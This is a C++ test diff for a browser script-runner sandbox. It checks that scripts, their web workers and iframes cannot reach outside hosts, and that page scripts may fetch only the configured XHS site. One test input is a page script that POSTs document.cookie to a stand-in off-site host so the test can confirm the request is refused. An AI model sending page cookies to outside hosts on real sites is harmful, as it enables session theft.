@@ -246,6 +246,52 @@ TEST_F(ScriptRunnerBrowserTest, ScriptsReachNoHostThemselves) {
   }
 }
 
+TEST_F(ScriptRunnerBrowserTest, WorkersAndFramesOfTheScriptReachNoHostEither) {
+  const json result = run(R"(
+    const source = `fetch("https://www.xiaohongshu.com/probe-worker")
+      .then(() => postMessage("reached"), () => postMessage("blocked"));`;
+    const worker = new Worker(URL.createObjectURL(new Blob([source], { type: "text/javascript" })));
+    const fromWorker = await new Promise((resolve) => {
+      worker.onmessage = (event) => resolve(event.data);
+      worker.onerror = () => resolve("worker failed to start");
+      setTimeout(() => resolve("no answer"), 5000);
+    });
+    const frame = document.createElement("iframe");
+    frame.src = "https://www.xiaohongshu.com/probe-frame";
+    document.body.appendChild(frame);
+    await new Promise((resolve) => setTimeout(resolve, 1000));
+    return { fromWorker };
+  )");
+  EXPECT_NE(result.at("fromWorker"), "reached");
+  for (const auto& request : server_.requests()) {
+    EXPECT_EQ(request.path.find("/probe"), std::string::npos) << request.path;
+  }
+}
+
+TEST_F(ScriptRunnerBrowserTest, PageScriptsSendOnlyToTheSite) {
+  // On the site: allowed, with the site's cookies as before.
+  EXPECT_EQ(run(R"(return await norva.evaluate(
+    () => fetch("/xhs/bridge.html", { credentials: "include" }).then((r) => r.status));)"), 200);
+  // Anywhere else: refused in the browser, with the off-list text, whether or
+  // not the page script catches the failure itself.
+  for (const std::string script : {
+           R"(return await norva.evaluate(() =>
+                fetch("https://elsewhere.test/probe-offsite", { credentials: "include" }).then((r) => r.status));)",
+           R"(return await norva.evaluate(() =>
+                fetch("https://elsewhere.test/probe-offsite", { method: "POST", body: document.cookie })
+                  .then(() => "sent", () => "caught"));)",
+       }) {
+    EXPECT_EQ(run_error(script),
+              "browser-script request must stay on the configured xhs site: https://elsewhere.test/probe-offsite");
+  }
+  for (const auto& request : server_.requests()) {
+    EXPECT_EQ(request.path.find("/probe"), std::string::npos) << request.path;
+  }
+  // The site tab's own requests go out as before once the script is done.
+  EXPECT_EQ(page_->evaluate("fetch('https://elsewhere.test/xhs/bridge.html', {mode: 'no-cors'}).then(() => 'sent')"),
+            "sent");
+}
+
 TEST_F(ScriptRunnerBrowserTest, NeverSettlingScriptTimesOut) {
   const auto before = browser_counts();
   EXPECT_EQ(run_error("await new Promise(() => {});", json::object(), 200), "browser script timed out after 200ms");
